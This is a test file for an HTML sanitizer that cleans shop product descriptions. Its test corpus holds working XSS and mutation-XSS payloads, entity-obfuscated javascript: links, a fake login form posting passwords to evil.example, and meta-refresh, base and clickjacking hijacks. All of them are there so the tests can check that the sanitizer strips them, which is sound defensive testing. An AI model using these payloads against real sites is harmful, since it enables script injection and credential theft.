import { describe, expect, it } from 'vitest';
import { sanitizeGoodsHtml } from './goods_html';

const hostile = `
<p style="color: red">香甜<b>软糯</b></p>
<img src="https://img.example/a.jpg" onerror="window.__hit = 1" alt="糕">
<script>window.__hit = 2</script>
<a href="javascript:window.__hit = 3">点我</a>
<a href="https://shop.example/more" onclick="window.__hit = 4">更多</a>
<svg><g onload="window.__hit = 5"></g></svg>
<iframe src="https://evil.example"></iframe>
<style>body { display: none }</style>
<table><tr><td>规格</td><td>500g</td></tr></table>
<div onmouseover="window.__hit = 6">悬停</div>`;

/**
 * The result is parsed in a detached div, so the checks look at real elements and attributes
 * instead of searching text.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('the goods description', () => {
  // Sanitized once while the tests are collected; the tests share this box and only read it.
  const box = parse(sanitizeGoodsHtml(hostile));
  const every = [...box.querySelectorAll('*')];

  it('keeps no script, frame or style element and no event handler', () => {
    expect(box.querySelector('script, iframe, style')).toBeNull();
    const handlers = every
      .flatMap((el) => [...el.attributes].map((a) => a.name))
      .filter((name) => name.startsWith('on'));
    expect(handlers).toEqual([]);
  });

  it('keeps no javascript: address, and links open beside the app', () => {
    const links = [...box.querySelectorAll('a')];
    // The first link stays as an element but has lost its href, hence the null; the https one
    // keeps its address.
    expect(links.map((a) => a.getAttribute('href'))).toEqual([null, 'https://shop.example/more']);
    expect(links[1]).toHaveAttribute('target', '_blank');
    expect(links[1].getAttribute('rel')).toContain('noopener');
  });

  it('keeps pictures, tables and formatting', () => {
    expect(box.querySelector('img')).toHaveAttribute('src', 'https://img.example/a.jpg');
    expect(box.querySelector('p')).toHaveAttribute('style', 'color: red');
    expect(box.querySelector('p b')).toHaveTextContent('软糯');
    expect(box.querySelectorAll('td')).toHaveLength(2);
    expect(box).toHaveTextContent('悬停');
  });

  // These three return before a purifier is needed, and the result is an empty string, not null.
  it.each([null, undefined, ''])('is empty for %j', (html) => {
    expect(sanitizeGoodsHtml(html)).toBe('');
  });
});

/**
 * Descriptions an attacker would write. Whatever each one tries, the result holds no script, frame,
 * style element, form or form control, no event handler, no script address, no link that opens in the
 * app's own window and nothing placed against the screen; `keeps` is what harmless part stays.
 */
const corpus: { name: string; html: string; keeps: string }[] = [
  { name: 'script element', html: '<p>甜</p><script>window.__hit = 1</script>', keeps: 'p' },
  { name: 'picture error handler', html: '<img src="x.jpg" onerror="window.__hit = 1">', keeps: 'img' },
  { name: 'svg load handler', html: '<svg onload="window.__hit = 1"><g></g></svg>', keeps: 'svg' },
  { name: 'javascript: link', html: '<a href="javascript:window.__hit = 1">点我</a>', keeps: 'a' },
  {
    name: 'javascript: hidden by a tab and entities',
    html: '<a href="jav&#x09;ascript&colon;window.__hit = 1">点我</a>',
    keeps: 'a',
  },
  { name: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">点我</a>', keeps: 'a' },
  { name: 'data: page link', html: '<a href="data:text/html,<script>1</script>">点我</a>', keeps: 'a' },
  {
    name: 'frames and plugins',
    html: '<b>x</b><iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf">',
    keeps: 'b',
  },
  {
    name: 'page-wide style, head elements',
    html: '<i>x</i><style>body{display:none}</style><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css">',
    keeps: 'i',
  },
  {
    name: 'svg style element',
    html: '<svg><style>*{display:none}</style><rect></rect></svg>',
    keeps: 'rect',
  },
  {
    name: 'fake sign-in form posting elsewhere',
    html: '<form action="https://evil.example/steal" method="post"><p>重新登录</p><input name="mobile"><input type="password" name="password"><button>登录</button></form>',
    keeps: 'p',
  },
  {
    name: 'form without an action',
    html: '<form><p>领券</p><input type="submit" value="领取"></form>',
    keeps: 'p',
  },
  {
    name: 'form controls outside a form',
    html: '<p>选</p><button formaction="https://evil.example">去</button><input type="image" src="x.png" formaction="https://evil.example"><select><option>1</option></select><textarea>t</textarea>',
    keeps: 'p',
  },
  {
    name: 'image-map area',
    html: '<img src="map.jpg" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://shop.example/a"></map>',
    keeps: 'area[href="https://shop.example/a"]',
  },
  {
    name: 'image-map area with a script address',
    html: '<map name="m"><area href="javascript:window.__hit = 1" alt="区"></map>',
    keeps: 'area',
  },
  {
    name: 'svg link',
    html: '<svg><a href="https://shop.example/b"><text>看</text></a></svg>',
    keeps: 'svg a[href="https://shop.example/b"]',
  },
  {
    name: 'svg xlink link',
    html: '<svg><a xlink:href="https://shop.example/c"><text>看</text></a></svg>',
    keeps: 'svg text',
  },
  {
    name: 'svg script link and animated address',
    html: '<svg><a xlink:href="javascript:window.__hit = 1"><text>x</text></a><a><animate attributeName="href" to="javascript:window.__hit = 2"/><set attributeName="href" to="javascript:1"/><text>y</text></a></svg>',
    keeps: 'svg text',
  },
  {
    name: 'link opening over the app',
    html: '<a href="https://shop.example/d" target="_top">更多</a>',
    keeps: 'a[href="https://shop.example/d"]',
  },
  {
    name: 'full-screen transparent link',
    html: '<a href="https://evil.example" style="position: fixed; inset: 0; z-index: 2147483647; opacity: 0">x</a>',
    keeps: 'a[style*="opacity"]',
  },
  {
    name: 'important fixed banner',
    html: '<div style="color: red; position: fixed !important; top: 0">假公告</div>',
    keeps: 'div[style*="color"]',
  },
  { name: 'sticky box', html: '<div style="position: sticky; top: 0">顶</div>', keeps: 'div' },
  {
    name: 'mXSS through svg and style',
    html: '<svg></p><style><a id="</style><img src=1 onerror=window.__hit=1>">',
    keeps: 'svg',
  },
  {
    name: 'mXSS through math and table',
    html: '<b>m</b><math><mtext><table><mglyph><style><img src=1 onerror=window.__hit=1>',
    keeps: 'b',
  },
  {
    name: 'mXSS through noscript',
    html: '<noscript><p title="</noscript><img src=1 onerror=window.__hit=1>"></noscript><i>n</i>',
    keeps: 'i',
  },
  {
    name: 'mXSS through a comment in a title',
    html: '<p title="--><img src=1 onerror=window.__hit=1>">t</p><!--<img src=1 onerror=window.__hit=2>-->',
    keeps: 'p',
  },
];

describe('the hostile description corpus', () => {
  it.each(corpus)('$name', ({ html, keeps }) => {
    const box = parse(sanitizeGoodsHtml(html));
    const every = [...box.querySelectorAll('*')];

    expect(
      box.querySelector(
        'script, iframe, object, embed, style, meta, base, link, form, input, button, select, textarea, animate, set',
      ),
    ).toBeNull();
    expect(
      every.flatMap((el) => [...el.attributes].map((a) => a.name)).filter((n) => /^on/i.test(n)),
    ).toEqual([]);
    expect(every.filter((el) => el.hasAttribute('formaction') || el.hasAttribute('action'))).toEqual([]);
    for (const link of every.filter((el) => el.hasAttribute('href') || el.hasAttribute('xlink:href'))) {
      expect(link.getAttribute('href') ?? link.getAttribute('xlink:href')).toMatch(/^https:\/\//);
      expect(link).toHaveAttribute('target', '_blank');
      expect(link.getAttribute('rel')).toContain('noopener');
    }
    for (const styled of every.filter((el) => el.hasAttribute('style'))) {
      expect((styled as HTMLElement).style.position).not.toMatch(/fixed|sticky/);
    }
    expect(box.querySelector(keeps)).not.toBeNull();
  });
});
